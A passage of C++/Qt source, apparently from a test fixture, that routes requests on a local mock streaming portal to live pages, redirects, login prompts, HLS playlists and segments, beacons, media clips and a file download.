        {"player-never-made", LiveExtra::PlayerNeverMade},
        {"stream-redirected", LiveExtra::StreamRedirected},
        {"stream-watched", LiveExtra::StreamWatched},
        {"stream-zapped", LiveExtra::StreamZapped},
        {"stream-soaked", LiveExtra::StreamSoaked},
    };
    for (const auto &[known_name, extra] : kNames)
        if (QByteArrayView(known_name) == name) {
            *known = true;
            return extra;
        }
    *known = false;
    return LiveExtra::None;
}

// The first route that fits wins, and what fits none gets the plain page at the end. The path is
// compared as it came, query included, so /live/33.html?x=1 is no live page here.
QByteArray portal_response(const QByteArray &path, LiveExtra extra, StreamPicture picture)
{
    if (path == "/zantivo/home.htm")
        return response("200 OK", home_page());
    static const QRegularExpression live(QStringLiteral("^/live/([0-9]+)\\.html$"));
    if (const auto match = live.match(QString::fromLatin1(path)); match.hasMatch()) {
        // The pattern lets nothing but digits through, which is why live_page can put the number
        // into markup and scripts without escaping it.
        const QByteArray number = match.captured(1).toLatin1();
        // The browser then asks for /player/<number>.html, so one visit shows up as two requested
        // paths.
        if (extra == LiveExtra::StreamRedirected)
            return response("302 Found", {}, "text/html; charset=utf-8",
                            "Location: /player/" + number + ".html\r\nCache-Control: no-store\r\n");
        const QByteArray page = live_page(number, extra, picture);
        // The request's headers are not looked at here, so whatever the viewer enters, the answer
        // is 401 again.
        if (extra == LiveExtra::AsksForLogin)
            return response("401 Unauthorized", page, "text/html; charset=utf-8",
                            "WWW-Authenticate: Basic realm=\"portal\"\r\n"
                            "Cache-Control: no-store\r\n");
        return response("200 OK", page);
    }
    static const QRegularExpression redirected(QStringLiteral("^/player/([0-9]+)\\.html$"));
    if (const auto match = redirected.match(QString::fromLatin1(path)); match.hasMatch())
        return response("200 OK", live_page(match.captured(1).toLatin1(), extra, picture));
    // What a live origin and a CDN send: a playlist that is never the same
    // twice, and segments and a player script that never change. Each picture
    // has its own folder, whichever the pages play.
    static const QRegularExpression stream(
        QStringLiteral("^/live/[0-9]+/(1080p/)?(stream\\.m3u8|segment-([0-9]+)\\.ts)$"));
    if (const auto match = stream.match(QString::fromLatin1(path)); match.hasMatch()) {
        const StreamPicture served =
            match.captured(1).isEmpty() ? StreamPicture::Hd720 : StreamPicture::Hd1080;
        // The third group takes part only in a segment's name, so an empty one means the playlist.
        // For /live/33/1080p/segment-247.ts the groups are "1080p/", "segment-247.ts" and "247".
        if (match.captured(3).isEmpty())
            return response("200 OK", stream_playlist(served), "application/vnd.apple.mpegurl",
                            "Cache-Control: no-cache\r\n");
        return response("200 OK", stream_segment(served, match.captured(3).toLongLong()),
                        "video/mp2t", "Cache-Control: public, max-age=3600\r\n");
    }
    if (path == "/player/hls.min.js")
        return response("200 OK", file_content(QStringLiteral(ZANTIVO_PLAYER_SCRIPT)),
                        "text/javascript",
                        "Cache-Control: public, max-age=31536000, immutable\r\n");
    // LoopbackPortal::serve has recorded the beacon before this is called; the empty answer merely
    // completes the request.
    if (path.startsWith("/beacon/"))
        return response("204 No Content", {});
    if (path == "/media/test-pattern.webm")
        return response("200 OK", file_content(QStringLiteral(":/portal/test-pattern.webm")),
                        "video/webm");
    // sliced(6) drops "/media" and keeps the slash, so the folder is followed by /dense-video.webm
    // or /dense-audio.webm.
    if (path == "/media/dense-video.webm" || path == "/media/dense-audio.webm")
        return response(
            "200 OK",
            file_content(QStringLiteral(ZANTIVO_DENSE_CLIPS) % QString::fromLatin1(path.sliced(6))),
            "video/webm");
    // As this too is made by page(), the frame sends a loaded beacon of its own,
    // /beacon/loaded/media/framed-player.html, besides that of the page around it.
    if (path == "/media/framed-player.html")
        return response("200 OK", page("播放器", looping_clip()));
    if (path == "/media/tone.wav")
        return response("200 OK", tone(), "audio/wav");
    // The attachment header makes the engine download the bytes instead of showing them.
    if (path == "/download.bin")
        return response("200 OK", QByteArray(1024, 'z'), "application/octet-stream",
                        "Cache-Control: no-store\r\n"
                        "Content-Disposition: attachment; filename=\"download.bin\"\r\n");
    // Without this route the request would fall through to the plain page and get HTML with 200 OK
    // for an icon.
    if (path == "/favicon.ico")
        return not_found_response();
    // Targets such as /confirmed.html and /prompted.html end here. The path comes from the
    // request, so it is escaped before it goes into the heading.
    return response(
        "200 OK",
        page("演示门户", "<h1>" + QString::fromUtf8(path).toHtmlEscaped().toUtf8() + "</h1>"));
}

// LoopbackPortal also uses this for the files of a stream that it is set to report as missing.
QByteArray not_found_response()
{
    return response("404 Not Found", page("404", "<h1>404</h1>"));
}
